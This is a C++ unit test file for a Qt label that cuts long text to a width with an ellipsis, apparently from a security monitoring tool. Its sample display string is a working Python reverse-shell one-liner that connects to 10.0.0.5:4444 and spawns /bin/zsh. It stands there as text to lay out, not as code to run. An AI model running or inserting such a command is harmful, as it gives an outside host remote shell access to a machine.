// A text cut to a width with "…" is never wider than that width, so nothing paints past it: the
// Overview's Findings card lost the last glyph of pty.spawn("/bin/zsh") where the cut text came out
// a fraction of a pixel wider than its label.
#include "Views/Kit/ElidedLabel.h"
#include "Views/Kit/Elision.h"

#include <QApplication>
#include <QFontMetricsF>

#include <gtest/gtest.h>

#include <cmath>

namespace {

const QString summary = QStringLiteral(
    "python3 -c import socket,os,pty;s=socket.socket();s.connect((\"10.0.0.5\",4444));"
    "[os.dup2(s.fileno(),f) for f in (0,1,2)];pty.spawn(\"/bin/zsh\")");

TEST(Elision, ACutTextFitsItsWidthAndAWholeOneIsKeptWhole)
{
    for (const double points : {7.0, 7.5, 8.0, 9.0, 10.0, 11.0}) {
        QFont font = QApplication::font();
        font.setPointSizeF(points);
        const QFontMetricsF metrics(font);
        const qreal whole = metrics.horizontalAdvance(summary);
        for (const Qt::TextElideMode mode : {Qt::ElideMiddle, Qt::ElideRight, Qt::ElideLeft}) {
            ElidedLabel label(summary, mode);
            label.setFont(font);
            int over = 0;
            for (int width = 60; width < whole + 2; ++width) {
                label.resize(width, label.sizeHint().height());
                if (metrics.horizontalAdvance(label.shownText()) > width) ++over;
            }
            EXPECT_EQ(over, 0) << points << " points, mode " << int(mode);
            label.resize(int(std::ceil(whole)), label.sizeHint().height());
            EXPECT_EQ(label.shownText(), summary) << "fits exactly: not cut";
            label.resize(label.sizeHint());
            EXPECT_EQ(label.shownText(), summary) << "at the size it asks for";
        }
        EXPECT_TRUE(elidedText(metrics, summary, Qt::ElideRight, 3).size() <= 1) << "no room: at most the \"…\"";
    }
}

// A rule's name cut at the end keeps whole words: "Background monitoring…", not "Background
// monitoring stopp…"; inside the first word only when not even that one fits.
TEST(Elision, APhraseIsCutAfterItsLastWordThatFits)
{
    const QFontMetricsF metrics(QApplication::font());
    const QString rule = QStringLiteral("Background monitoring stopped");
    const auto width = [&](const char *text) { return metrics.horizontalAdvance(QString::fromUtf8(text)); };
    struct Case {
        const char *name;
        qreal width;
        QString shown;
    };
    const Case cases[] = {
        {"whole where it fits", width("Background monitoring stopped"), rule},
        {"a pixel short", width("Background monitoring stopped") - 1, QString::fromUtf8("Background monitoring\u2026")},
        {"room for the first word", width("Background mon\u2026"), QString::fromUtf8("Background\u2026")},
    };
    for (const Case &c : cases) EXPECT_EQ(elidedAtWordEnd(metrics, rule, c.width), c.shown) << c.name;
    const QString tight = elidedAtWordEnd(metrics, rule, width("Backgr\u2026"));
    EXPECT_TRUE(tight.startsWith(QStringLiteral("Back")) && tight.endsWith(QChar(0x2026))) << tight.toStdString();
    EXPECT_LE(metrics.horizontalAdvance(tight), width("Backgr\u2026")) << "inside the word, within the width";
}

} // namespace
